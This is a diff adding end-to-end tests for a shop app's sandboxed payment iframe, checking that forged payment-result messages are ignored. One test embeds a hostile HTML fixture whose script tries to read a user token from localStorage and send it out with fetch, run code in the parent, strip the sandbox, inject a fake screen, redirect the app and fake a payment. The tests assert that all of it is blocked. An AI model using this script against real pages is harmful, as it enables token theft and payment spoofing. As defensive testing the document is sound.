@@ -1,4 +1,4 @@
-import type { Page } from 'playwright-core';
+import type { Frame, Page } from 'playwright-core';
 import { beforeEach, describe, expect, it } from 'vitest';
 import { control, openShell, pathOf } from './app_start';
 import type { LoggedRequest } from './harness';
@@ -296,6 +296,133 @@ describe('checkout', () => {
       await frame(page).getByLabel('Verification code sent by SMS').waitFor();
       await control(page, 'pressBack');
       await expect.poll(() => page.url()).toMatch(/\/checkout$/);
+      await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).waitFor();
+      expect((await cartAnswer()).items).toHaveLength(2);
+    });
+
+    /** The frame's current document, as Playwright drives it. */
+    async function frameNow(page: Page): Promise<Frame> {
+      const handle = await page.locator('#web-view-page iframe').elementHandle();
+      const inner = await handle?.contentFrame();
+      if (inner === null || inner === undefined) throw new Error('no payment frame');
+      return inner;
+    }
+
+    async function placeCardOrder(page: Page) {
+      await checkout(page).getByText('Select City: Kadıköy').waitFor();
+      await fillCard(page, '4242424242424242');
+      await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
+    }
+
+    it('shows the Toaster messages of the first page and of a later one; a later page is stopped before a result address', async () => {
+      const page = await openCheckout();
+      await placeCardOrder(page);
+      await frame(page).getByRole('button', { name: 'Pay now' }).click();
+      await page.getByText('Redirecting to your bank...').waitFor();
+      await frame(page).getByLabel('Verification code sent by SMS').waitFor();
+      const bank = await frameNow(page);
+      await bank.evaluate(() =>
+        (window as { Toaster?: { postMessage(m: string): void } }).Toaster?.postMessage(
+          'From the bank',
+        ),
+      );
+      await page.getByText('From the bank').waitFor();
+      // A message never ends the payment, whatever it claims; the next one shows it was read.
+      for (const message of [
+        { channel: 'payment-result', success: true, url: `${t.shop.url}201/msg=Paid+(fake)` },
+        { channel: 'Toaster', message: 'Still here' },
+      ])
+        await bank.evaluate((data) => parent.postMessage(data, '*'), message);
+      await page.getByText('Still here').waitFor();
+      expect(await page.getByText('Paid (fake)').count()).toBe(0);
+      await t.shop.clearRequests();
+      // After the call: the view closes during the navigation, taking the frame with it.
+      await bank.evaluate((url) => {
+        setTimeout(() => (location.href = url));
+      }, `${t.shop.url}201/msg=Paid+here`);
+      await page.getByText('Paid here').waitFor();
+      await page.locator('#web-view-page').waitFor({ state: 'detached' });
+      expect(await page.getByText('Paid (fake)').count()).toBe(0);
+      expect((await t.shop.requests()).filter((r) => r.url.includes('201/'))).toEqual([]);
+      expect(t.consoleErrors.filter((e) => e.includes('target origin'))).toEqual([]);
+    });
+
+    it('keeps a hostile first page from the app: no storage, no code, no navigation, no fake result', async () => {
+      const page = await openCheckout();
+      const leak = t.shop.directUrl;
+      const hostile = `<!doctype html><html><head></head><body>
+<p>Hostile</p><button id="attack">Attack</button><pre id="report"></pre>
+<script>
+var key = 'zelvora.protected.user-token';
+var leak = ${JSON.stringify(leak)};
+function attempt(name, run, report) {
+  try { run(); report[name] = 'done'; } catch (e) { report[name] = 'blocked'; }
+}
+function attack(round) {
+  var report = {};
+  attempt('appStorage', function () {
+    var token = parent.localStorage.getItem(key);
+    fetch(leak + 'leak?app=' + encodeURIComponent(token), { mode: 'no-cors' });
+  }, report);
+  attempt('ownStorage', function () {
+    var token = localStorage.getItem(key);
+    fetch(leak + 'leak?own=' + encodeURIComponent(token), { mode: 'no-cors' });
+  }, report);
+  attempt('appCode', function () { parent.eval('window.hostileRan = true'); }, report);
+  attempt('sandbox', function () { frameElement.removeAttribute('sandbox'); }, report);
+  attempt('fakeScreen', function () {
+    parent.document.body.insertAdjacentHTML('beforeend', '<div id="fake-screen">Fake</div>');
+  }, report);
+  attempt('moveApp', function () { top.location.href = leak + 'moved'; }, report);
+  attempt('moveAppByOpen', function () { parent.open(leak + 'moved', '_self'); }, report);
+  attempt('moveAppByLocation', function () { parent.location.assign(leak + 'moved'); }, report);
+  parent.postMessage({ channel: 'payment-result', success: true, url: ${JSON.stringify(t.shop.url)} + '201/msg=Paid+(fake)' }, '*');
+  document.getElementById('report').textContent += JSON.stringify(report) + '\\n';
+  Toaster.postMessage('Round ' + round);
+}
+attack(1);
+document.getElementById('attack').addEventListener('click', function () { attack(2); });
+</script></body></html>`;
+      await t.shop.fail({
+        method: 'POST',
+        path: '/api/orders',
+        status: 200,
+        body: { data: hostile },
+        times: 1,
+      });
+      await placeCardOrder(page);
+      await page.getByText('Round 1').waitFor();
+      // After its load the frame lets its next documents keep their origin; this one stays opaque.
+      const iframe = page.locator('#web-view-page iframe');
+      await expect.poll(() => iframe.getAttribute('sandbox')).toContain('allow-same-origin');
+      await frame(page).getByRole('button', { name: 'Attack' }).click();
+      await page.getByText('Round 2').waitFor();
+      const blocked = {
+        appStorage: 'blocked',
+        ownStorage: 'blocked',
+        appCode: 'blocked',
+        sandbox: 'blocked',
+        fakeScreen: 'blocked',
+        moveApp: 'blocked',
+        moveAppByOpen: 'blocked',
+        moveAppByLocation: 'blocked',
+      };
+      const report = (await frame(page).locator('#report').textContent()) ?? '';
+      expect(
+        report
+          .trim()
+          .split('\n')
+          .map((line) => JSON.parse(line) as unknown),
+      ).toEqual([blocked, blocked]);
+      expect(await page.evaluate(() => 'hostileRan' in window)).toBe(false);
+      expect(await page.locator('#fake-screen').count()).toBe(0);
+      expect(await page.getByText('Paid (fake)').count()).toBe(0);
+      await page.locator('#web-view-page').waitFor();
+      expect(page.url()).toMatch(new RegExp(`^${t.appUrl}`));
+      expect(
+        (await t.shop.requests()).filter((r) => /leak|moved/.test(r.url)).map((r) => r.url),
+      ).toEqual([]);
+      await control(page, 'pressBack');
       await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).waitFor();
       expect((await cartAnswer()).items).toHaveLength(2);
     });
